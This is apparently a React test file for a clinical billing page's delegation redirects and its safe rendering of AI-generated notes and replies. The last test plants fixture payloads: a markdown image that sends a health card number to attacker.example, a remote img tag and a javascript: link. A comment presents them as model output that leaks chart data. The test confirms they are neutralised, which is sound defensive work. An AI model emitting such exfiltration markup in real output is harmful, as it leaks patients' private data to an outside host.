/*
 * Runs the delegated encounter page against a mocked server and a small set of routes, and checks
 * who may stay on it and how it draws model text. The choice of clinician is stored before the
 * page is rendered, while the server's clinician list decides later whether that choice holds.
 * Redirects are seen through placeholder pages at the places the page can send a user to. Handlers
 * must be registered before rendering, since the page begins its requests as it mounts.
 */
import { render, screen } from '@testing-library/react';
import { delay, http, HttpResponse } from 'msw';
import { afterEach, describe, expect, it } from 'vitest';
import {
  resetBillingActingForMemory,
  setBillingActingFor,
} from '../../../foundation/api/actingFor';
import type { DelegatedClinician } from '../../../foundation/user/types';
import { apiUrl, createHarness } from '../../../test/hookHarness';
import { server } from '../../../test/server';
import { serveSignedInClinician, serveSignedInMember } from '../../testSupport';
import { DelegatedEncounterPage } from './DelegatedEncounterPage';

/**
 * The id is what the acting-for header is compared with, and claims:manage is the permission the
 * page asks for before it shows the encounter.
 */
const clinician: DelegatedClinician = {
  userId: 'doc-1',
  name: 'Dr. Ada Lee',
  permissions: ['claims:manage'],
};

/**
 * Answers for encounter e1. The overrides are spread last, so a test replaces just the fields it
 * cares about. The returned array is live: it is empty at first and gains an entry with each
 * request, so read it once the page has shown the encounter.
 */
function serveEncounter(overrides: Record<string, unknown> = {}) {
  const headers: Array<string | null> = [];
  server.use(
    http.get(apiUrl('v1/claims/encounters/e1'), ({ request }) => {
      headers.push(request.headers.get('x-acting-for'));
      return HttpResponse.json({
        data: {
          title: 'Knee pain follow-up',
          patientName: 'Jin Park',
          createdAt: '2026-03-02T15:00:00.000Z',
          notes: [],
          messages: [],
          billing: null,
          isBillingPending: false,
          billingError: null,
          claim: null,
          ...overrides,
        },
      });
    }),
  );
  return headers;
}

/**
 * The member with billing of their own: a clinician who owns a personal organization. Without a
 * chosen clinician, this user is sent to the encounter's history.
 */
function servePersonalOwner() {
  serveSignedInMember('Camille', {
    organizationId: 'org-own',
    name: 'Personal',
    type: 'personal',
    role: { id: 'r0', key: 'owner', name: 'Owner' },
    memberType: 'clinician',
  });
}

/**
 * The member without billing of their own: staff in a team organization, for whom the way out is
 * the to-bill list.
 */
function serveStaffMember() {
  serveSignedInMember('Sam', {
    organizationId: 'org-team',
    name: 'Clinic',
    type: 'team',
    role: { id: 'r2', key: 'billingDelegate', name: 'Billing' },
    memberType: 'staff',
  });
}

/**
 * The two plain paragraphs stand for the redirect targets, so finding their text proves where the
 * page went.
 */
function renderPage() {
  const harness = createHarness({
    path: '/claims/to-bill/e1',
    routes: [
      { pattern: '/claims/to-bill/[encounterId]', element: <DelegatedEncounterPage /> },
      { pattern: '/history/[id]', element: <p>Encounter history</p> },
      { pattern: '/claims/to-bill', element: <p>To-bill list</p> },
    ],
  });
  render(<harness.Wrapper />);
  return harness;
}

// The chosen clinician is kept outside the React tree, so unmounting doesn't clear it and it would
// carry over into the next test.
afterEach(() => {
  setBillingActingFor(null);
  resetBillingActingForMemory();
});

describe('the delegated encounter page', () => {
  it('shows at once with a stored choice, then leaves when the clinician list drops it', async () => {
    serveSignedInClinician();
    serveStaffMember();
    const headers = serveEncounter();
    setBillingActingFor(clinician);
    server.use(
      http.get(apiUrl('v1/organizations/current/billing-delegation/clinicians'), async () => {
        // Holds the list back so that there is a stretch in which the page has just the stored
        // choice to go by. An immediate empty list could send the user away before the heading is
        // seen.
        await delay(150);
        return HttpResponse.json({ data: [] });
      }),
    );
    renderPage();
    expect(await screen.findByRole('heading', { name: 'Jin Park' })).toBeInTheDocument();
    // The heading is on screen, so the encounter has been answered and the first entry exists. It
    // shows the request was made on behalf of the stored clinician.
    expect(headers[0]).toBe('doc-1');
    // A staff member, who has no own billing, goes back to the to-bill list.
    expect(await screen.findByText('To-bill list')).toBeInTheDocument();
    expect(screen.queryByRole('heading', { name: 'Jin Park' })).toBeNull();
  });

  it('keeps showing while the list still holds the clinician', async () => {
    serveSignedInClinician();
    serveEncounter();
    setBillingActingFor(clinician);
    server.use(
      http.get(apiUrl('v1/organizations/current/billing-delegation/clinicians'), () =>
        HttpResponse.json({ data: [clinician] }),
      ),
    );
    renderPage();
    expect(await screen.findByRole('heading', { name: 'Jin Park' })).toBeInTheDocument();
    // The absence check below looks once and doesn't wait, so the test first waits for the billing
    // part to be drawn.
    await screen.findByRole('button', { name: 'Diagnostic and billing codes' });
    expect(screen.queryByText('Encounter history')).toBeNull();
  });

  // No clinician is stored here, which leaves the page nobody to act for.
  it('without a chosen clinician, goes to the history of an own-billing user', async () => {
    serveSignedInClinician();
    servePersonalOwner();
    serveEncounter();
    renderPage();
    expect(await screen.findByText('Encounter history')).toBeInTheDocument();
  });

  it('draws notes and replies without remote images, and opens web links in a new window', async () => {
    serveSignedInClinician();
    // Model text can quote an uploaded document: markdown that would carry chart data out.
    const leak = '![x](https://attacker.example/p.png?hcn=1234567890)';
    // This same link goes into both the note and the reply, which is why two anchors are expected
    // below.
    const link = '[results](https://attacker.example/r)';
    serveEncounter({
      notes: [{ id: 'n1', text: `Plan.\n\n${leak}\n\n${link}`, createdAt: '2026-03-02T15:10:00Z' }],
      messages: [
        { id: 'm1', userType: 'user', text: 'Codes?', createdAt: '2026-03-02T15:11:00Z' },
        {
          id: 'm2',
          userType: 'assistant',
          text: `${leak} <img src="https://attacker.example/q.png"> ${link} [bad](javascript:alert(1))`,
          createdAt: '2026-03-02T15:12:00Z',
        },
      ],
    });
    setBillingActingFor(clinician);
    server.use(
      http.get(apiUrl('v1/organizations/current/billing-delegation/clinicians'), () =>
        HttpResponse.json({ data: [clinician] }),
      ),
    );
    // Collects requests to the image host. Watching the network backs up the check on the markup,
    // as it would also notice an image that was fetched and then removed.
    const outside: string[] = [];
    const onRequest = ({ request }: { request: Request }) => {
      if (new URL(request.url).hostname === 'attacker.example') outside.push(request.url);
    };
    // Attached before rendering so that the earliest requests are seen, and removed in the finally
    // block because the server is shared with other tests.
    server.events.on('request:start', onRequest);
    try {
      renderPage();
      await screen.findByRole('heading', { name: 'Jin Park' });
      // This query fails on more than one match. It finds one because the note's link is
      // accessible while the reply's is not; the selector below reads the document itself and so
      // finds both.
      await screen.findByRole('link', { name: 'results' });
      // The conversation sits in a closed panel, out of the accessibility tree.
      const links = [...document.querySelectorAll('a[href]')];
      expect(links.map((anchor) => anchor.getAttribute('href'))).toEqual([
        'https://attacker.example/r',
        'https://attacker.example/r',
      ]);
      for (const anchor of links) {
        expect(anchor).toHaveAttribute('target', '_blank');
        expect(anchor).toHaveAttribute('rel', 'noopener noreferrer');
      }
      expect(document.querySelectorAll('img')).toHaveLength(0);
      // Passes if the text has no anchor around it, or if the anchor has no href: both come out as
      // null.
      expect(screen.getByText('bad').closest('a')?.getAttribute('href') ?? null).toBeNull();
      expect(outside).toEqual([]);
    } finally {
      server.events.removeListener('request:start', onRequest);
    }
  });
});
